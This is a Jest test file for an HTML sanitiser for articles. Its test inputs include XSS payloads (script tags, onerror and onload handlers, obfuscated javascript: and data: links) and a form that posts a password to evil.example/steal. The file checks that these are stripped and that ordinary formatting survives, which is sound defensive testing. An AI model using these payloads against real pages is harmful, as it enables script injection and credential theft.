/**
 * @jest-environment jsdom
 */
import { sanitizeArticleHtml } from './sanitizeArticleHtml';

describe('sanitizeArticleHtml', () => {
  // Each row is a name, an input and a pattern that must be absent from the output. Several
  // patterns name the payload as well as the tag, so the script row also fails if the element goes
  // but its text stays behind. In the split javascript: link the character reference decodes to a
  // tab, which URL parsers ignore, hence the pattern looks for the tail "ascript:". The data:
  // picture depends on the sanitiser's own hook, because DOMPurify alone lets such pictures
  // through.
  it.each<[string, string, RegExp]>([
    ['a script element', '<p>前文</p><script>window.__pwned = 1</script>', /script|__pwned/i],
    [
      'an event handler on a picture',
      '<img src="https://x/404.jpg" onerror="window.__pwned=1">',
      /onerror|__pwned/i,
    ],
    ['a handler on an svg', '<svg onload="window.__pwned=1"><circle r="1"/></svg>', /svg|onload/i],
    ['a javascript: link', '<a href="javascript:window.__pwned=1">點我</a>', /javascript:/i],
    ['an obfuscated javascript: link', '<a href="jav&#x09;ascript:alert(1)">點我</a>', /ascript:/i],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">點我</a>', /data:|<script/i],
    ['a data: picture', '<img src="data:image/svg+xml,<svg onload=alert(1)>">', /data:/i],
    [
      'a form posting elsewhere',
      '<form action="https://evil.example/steal" method="post"><input name="pw"><button>送出</button></form>',
      /form|input|button|evil/i,
    ],
    ['an iframe', '<iframe src="https://evil.example"></iframe>', /iframe|evil/i],
    ['an object', '<object data="https://evil.example/x.swf"></object>', /object|evil/i],
    ['a style element', '<style>body{display:none}</style><p>x</p>', /style|display/i],
    ['an inline style that could cover the app', '<p style="position:fixed;inset:0">x</p>', /style|fixed/i],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">', /meta|evil/i],
    ['a base element', '<base href="https://evil.example/">', /base|evil/i],
    ['an id that clobbers a global', '<img id="__pwned" name="__pwned" src="https://x/a.jpg">', /__pwned/],
    ['a link opening a named window', '<a href="https://x.example" target="_top">x</a>', /target/],
  ])('removes %s', (_name, input, forbidden) => {
    expect(sanitizeArticleHtml(input)).not.toMatch(forbidden);
  });

  // The counterpart of the removals above: a sanitiser that returned an empty string would pass
  // all of those rows but fail here. Fragments are compared rather than the whole string, since
  // the sanitiser adds attributes of its own.
  it('keeps the formatting, links and pictures of an ordinary article', () => {
    const html =
      '<h1>標題</h1><p>第一段<strong>重點</strong>與<a href="https://example.com/a">連結</a>、<a href="mailto:news@example.com">來信</a></p>' +
      '<ul><li>一</li></ul><img src="https://example.com/p.jpg" alt="圖">';
    const out = sanitizeArticleHtml(html);
    // Below the article's title: an editor's first-level heading is read as second-level.
    expect(out).toContain('<h1 aria-level="2">標題</h1>');
    expect(out).toContain('<strong>重點</strong>');
    expect(out).toContain('href="https://example.com/a"');
    expect(out).toContain('href="mailto:news@example.com"');
    expect(out).toContain('<li>一</li>');
    expect(out).toContain('src="https://example.com/p.jpg"');
    // The input link has no rel, so this one can only come from the hook that runs after
    // attributes are sanitised.
    expect(out).toContain('rel="noopener noreferrer"');
  });
});

describe('markup that would swallow the rest of the article', () => {
  // An HTML parser reads what follows an opening style, script or textarea as plain text until the
  // matching end tag, so an unclosed one would take the later paragraphs with it. The math and svg
  // rows cover the same tags inside foreign content, where parsing rules differ. These cases rely
  // on raw text elements being handled before DOMPurify parses the input.
  it.each([
    ['an unclosed style inside math', '<p>前文</p><math><style><p>後文一</p><p>後文二</p>'],
    ['an unclosed style', '<p>前文</p><style><p>後文一</p><p>後文二</p>'],
    ['an unclosed script', '<p>前文</p><script><p>後文一</p><p>後文二</p>'],
    ['an unclosed textarea inside svg', '<p>前文</p><svg><textarea><p>後文一</p><p>後文二</p>'],
  ])('keeps the paragraphs after %s', (_name, input) => {
    const out = sanitizeArticleHtml(input);
    expect(out).toContain('<p>前文</p>');
    expect(out).toContain('<p>後文一</p>');
    expect(out).toContain('<p>後文二</p>');
    // Keeping the paragraphs is not enough: the opening tags themselves must be gone too, together
    // with the math and svg around them.
    expect(out).not.toMatch(/<(style|script|math|svg|textarea)/i);
  });

  it('drops a closed style with its rules', () => {
    // An exact match, so a leftover such as the text of the rule would fail.
    expect(sanitizeArticleHtml('<style>p{display:none}</style><p>x</p>')).toBe('<p>x</p>');
  });
});
